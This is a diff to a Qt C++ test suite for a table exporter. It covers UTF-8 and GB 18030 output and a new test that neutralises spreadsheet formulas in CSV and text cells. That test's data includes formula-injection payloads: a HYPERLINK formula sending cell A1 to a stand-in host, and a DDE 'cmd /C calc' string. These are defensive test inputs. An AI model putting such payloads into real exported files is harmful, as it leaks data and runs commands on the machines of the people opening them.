@@ -1,6 +1,7 @@
 // Exports read back the way another program would read them: workbooks unzipped by an
-// independent tool (Python's zipfile) and their XML parsed, text files decoded from GBK and
-// split by an RFC 4180 reader, HTML cells taken apart and unescaped.
+// independent tool (Python's zipfile) and their XML parsed, text files decoded from UTF-8
+// after their byte-order mark (or from GB 18030) and split by an RFC 4180 reader, HTML cells
+// taken apart and unescaped.
 //
 // Not QuaZip: its own copy of the minizip functions, exported under the same names as the
 // system minizip that libxlsxwriter calls, would take their place in this process.
@@ -15,11 +16,13 @@
 #include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QTextCodec>
 #include <QXmlStreamReader>
 #include <cmath>
 
 Q_DECLARE_METATYPE(TExportFormat)
 Q_DECLARE_METATYPE(TFieldKind)
+Q_DECLARE_METATYPE(TTextEncoding)
 
 namespace {
 
@@ -298,6 +301,15 @@ TWorkbookContent ReadXlsx(const QString& path)
     return book;
 }
 
+// A text file as a spreadsheet program reads it: UTF-8 after the byte-order mark that tells
+// the encoding; a file without the mark is not taken.
+QString Utf8Text(const QByteArray& bytes)
+{
+    if (!bytes.startsWith("\xEF\xBB\xBF"))
+        return QStringLiteral("(no byte-order mark)");
+    return QString::fromUtf8(bytes.mid(3));
+}
+
 // Reads an exported file back into a table as the format's reader would.
 TTable ReadBack(TExportFormat format, const QString& path, int columns)
 {
@@ -305,7 +317,7 @@ TTable ReadBack(TExportFormat format, const QString& path, int columns)
     switch (format) {
     case TExportFormat::Text:
     case TExportFormat::ExcelText:
-        table = ReadSeparated(FromGbk(ReadAll(path)), QLatin1Char('\t'));
+        table = ReadSeparated(Utf8Text(ReadAll(path)), QLatin1Char('\t'));
         // Every line ends with a tab: the reader sees one empty field more.
         for (QStringList& record : table) {
             if (record.size() != columns + 1 || !record.last().isEmpty())
@@ -314,9 +326,9 @@ TTable ReadBack(TExportFormat format, const QString& path, int columns)
         }
         return table;
     case TExportFormat::Csv:
-        return ReadSeparated(FromGbk(ReadAll(path)), QLatin1Char(','));
+        return ReadSeparated(Utf8Text(ReadAll(path)), QLatin1Char(','));
     case TExportFormat::Html:
-        return ReadHtmlTable(FromGbk(ReadAll(path)));
+        return ReadHtmlTable(Utf8Text(ReadAll(path)));
     case TExportFormat::Xlsx:
         table = ReadXlsx(path).table;
         for (QStringList& record : table)
@@ -535,22 +547,32 @@ private slots:
     {
         QTest::addColumn<TExportFormat>("format");
         QTest::addColumn<QByteArray>("start");
-        // 编号 姓名 张三 in GBK: B1E0 BAC5, D0D5 C3FB, D5C5 C8FD.
+        QTest::addColumn<TTextEncoding>("encoding");
+        // The byte-order mark, then 编号 姓名 张三 in UTF-8: E7BC96 E58FB7, E5A793 E5908D, E5BCA0 E4B889.
+        const QByteArray utf8Titles("\xEF\xBB\xBF\xe7\xbc\x96\xe5\x8f\xb7");
         QTest::newRow("text") << TExportFormat::Text
-                              << QByteArray("\xb1\xe0\xba\xc5\t\xd0\xd5\xc3\xfb\t\r\n007\t\xd5\xc5\xc8\xfd\t\r\n");
+                              << utf8Titles + "\t\xe5\xa7\x93\xe5\x90\x8d\t\r\n007\t\xe5\xbc\xa0\xe4\xb8\x89\t\r\n"
+                              << TTextEncoding::Utf8WithBom;
         QTest::newRow("csv") << TExportFormat::Csv
-                             << QByteArray("\xb1\xe0\xba\xc5,\xd0\xd5\xc3\xfb\r\n007,\xd5\xc5\xc8\xfd\r\n");
+                             << utf8Titles + ",\xe5\xa7\x93\xe5\x90\x8d\r\n007,\xe5\xbc\xa0\xe4\xb8\x89\r\n"
+                             << TTextEncoding::Utf8WithBom;
+        // In GB 18030 (as in GBK): B1E0 BAC5, D0D5 C3FB, D5C5 C8FD, no byte-order mark.
+        QTest::newRow("csv in GB 18030") << TExportFormat::Csv
+                                         << QByteArray("\xb1\xe0\xba\xc5,\xd0\xd5\xc3\xfb\r\n007,\xd5\xc5\xc8\xfd\r\n")
+                                         << TTextEncoding::Gb18030;
     }
-    // GBK bytes, CR LF after every record; a tab after the last field of the tab-separated
-    // text, none after the last CSV field.
+    // The encoding's bytes, CR LF after every record; a tab after the last field of the
+    // tab-separated text, none after the last CSV field.
     void separatedTextBytes()
     {
         QFETCH(TExportFormat, format);
         QFETCH(QByteArray, start);
+        QFETCH(TTextEncoding, encoding);
         TQmClientDataSet set;
         Fill(set, true);
         TDataExporter exporter(set.DataSet());
         exporter.SetFields({0, 1});
+        exporter.SetEncoding(encoding);
         const QString path = m_dir.filePath(QStringLiteral("bytes.") + Suffix(format));
         exporter.Write(format, path);
         const QByteArray bytes = ReadAll(path);
@@ -573,12 +595,92 @@ private slots:
         const QString path = m_dir.filePath(QStringLiteral("page.html"));
         TDataExporter(set.DataSet()).Write(TExportFormat::Html, path);
         const QString expected = QStringLiteral(
-            "<html>\r\n<head>\r\n<meta http-equiv=\"Content-Type\" content=\"text/html; charset=gbk\">\r\n"
+            "<html>\r\n<head>\r\n<meta http-equiv=\"Content-Type\" content=\"text/html; charset=utf-8\">\r\n"
             "<title></title>\r\n</head>\r\n<body>\r\n<table>\r\n"
             "<tr>\r\n<td nowrap style=\"mso-number-format:'\\@'\">名称&lt;1&gt;</td>\r\n</tr>\r\n"
             "<tr>\r\n<td nowrap style=\"mso-number-format:'\\@'\">R&amp;D &quot;研发&quot;</td>\r\n</tr>\r\n"
             "</table>\r\n</body>\r\n</html>\r\n");
-        QCOMPARE(ReadAll(path), ToGbk(expected));
+        QCOMPARE(ReadAll(path), "\xEF\xBB\xBF" + expected.toUtf8());
+    }
+
+    // Text that a spreadsheet would run as a formula is written with an apostrophe in front,
+    // in titles and cells of CSV and text; numbers with a sign and plain text stay as they are.
+    void formulaCellsAreWrittenAsText_data()
+    {
+        QTest::addColumn<QString>("cell");
+        QTest::addColumn<QString>("written");
+        const auto same = [](const char* name, const QString& text) { QTest::newRow(name) << text << text; };
+        const auto marked = [](const char* name, const QString& text) {
+            QTest::newRow(name) << text << QLatin1Char('\'') + text;
+        };
+        marked("equals", QStringLiteral("=1+1"));
+        marked("hyperlink", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点此\")"));
+        marked("plus and text", QStringLiteral("+cmd|' /C calc'!A0"));
+        marked("minus and text", QStringLiteral("-2+3"));
+        marked("at", QStringLiteral("@SUM(A1:A9)"));
+        marked("a phone number with spaces", QStringLiteral("+86 138 0000 0001"));
+        same("negative amount", QStringLiteral("-3333.33"));
+        same("signed number", QStringLiteral("+8613800000001"));
+        same("a lone minus", QStringLiteral("-"));
+        same("plain text", QStringLiteral("张三=李四"));
+        same("empty", QString());
+    }
+    void formulaCellsAreWrittenAsText()
+    {
+        QFETCH(QString, cell);
+        QFETCH(QString, written);
+        QCOMPARE(TDataExporter::NeutraliseFormula(cell), written);
+        TQmClientDataSet set;
+        set.AddField(TFieldKind::WideString, QStringLiteral("Name"), true, QStringLiteral("=姓名"));
+        set.CreateDataSet();
+        set.DataSet().Append();
+        set.DataSet().SetCurrentValue(0, cell);
+        set.DataSet().Post();
+        for (const TExportFormat format : {TExportFormat::Csv, TExportFormat::Text}) {
+            const QString path = m_dir.filePath(QStringLiteral("formula.") + Suffix(format));
+            TDataExporter(set.DataSet()).Write(format, path);
+            const TTable table = ReadBack(format, path, 1);
+            QCOMPARE(table, (TTable{{QStringLiteral("'=姓名")}, {written}}));
+        }
+    }
+
+    // Characters outside GBK (𠀀, U+20000, and the rare name characters like it) come back
+    // whole from UTF-8 and from GB 18030, in text, CSV and HTML; the page declares its encoding.
+    void charactersOutsideGbkSurvive_data()
+    {
+        QTest::addColumn<TExportFormat>("format");
+        QTest::addColumn<TTextEncoding>("encoding");
+        for (const TExportFormat format : {TExportFormat::Text, TExportFormat::Csv, TExportFormat::Html}) {
+            const QString name = Suffix(format);
+            QTest::newRow(qPrintable(name + QStringLiteral(" UTF-8"))) << format << TTextEncoding::Utf8WithBom;
+            QTest::newRow(qPrintable(name + QStringLiteral(" GB 18030"))) << format << TTextEncoding::Gb18030;
+        }
+    }
+    void charactersOutsideGbkSurvive()
+    {
+        QFETCH(TExportFormat, format);
+        QFETCH(TTextEncoding, encoding);
+        const QString rare = QStringLiteral("王𠀀䶮");
+        QVERIFY(ToGbk(rare).contains('?')); // what GBK made of it
+        TQmClientDataSet set;
+        set.AddField(TFieldKind::WideString, QStringLiteral("Name"), true, QStringLiteral("姓名"));
+        set.CreateDataSet();
+        set.DataSet().Append();
+        set.DataSet().SetCurrentValue(0, rare);
+        set.DataSet().Post();
+        const QString path = m_dir.filePath(QStringLiteral("rare.") + Suffix(format));
+        TDataExporter exporter(set.DataSet());
+        exporter.SetEncoding(encoding);
+        exporter.Write(format, path);
+        const QByteArray bytes = ReadAll(path);
+        const QString text = encoding == TTextEncoding::Utf8WithBom
+                                 ? Utf8Text(bytes)
+                                 : QTextCodec::codecForName("GB18030")->toUnicode(bytes);
+        QVERIFY2(text.contains(rare), qPrintable(text));
+        QCOMPARE(bytes.startsWith("\xEF\xBB\xBF"), encoding == TTextEncoding::Utf8WithBom);
+        if (format == TExportFormat::Html)
+            QVERIFY(text.contains(encoding == TTextEncoding::Utf8WithBom ? QStringLiteral("charset=utf-8")
+                                                                         : QStringLiteral("charset=gb18030")));
     }
 
     // A spreadsheet opening the page keeps codes and identity numbers as text; numbers stay numbers.
@@ -594,7 +696,7 @@ private slots:
         set.DataSet().Post();
         const QString path = m_dir.filePath(QStringLiteral("codes.html"));
         TDataExporter(set.DataSet()).Write(TExportFormat::Html, path);
-        const QString text = FromGbk(ReadAll(path));
+        const QString text = Utf8Text(ReadAll(path));
         QVERIFY(text.contains(
             QStringLiteral("<tr>\r\n<td nowrap style=\"mso-number-format:'\\@'\">110101199003070012</td>\r\n"
                            "<td nowrap>172</td>\r\n</tr>")));
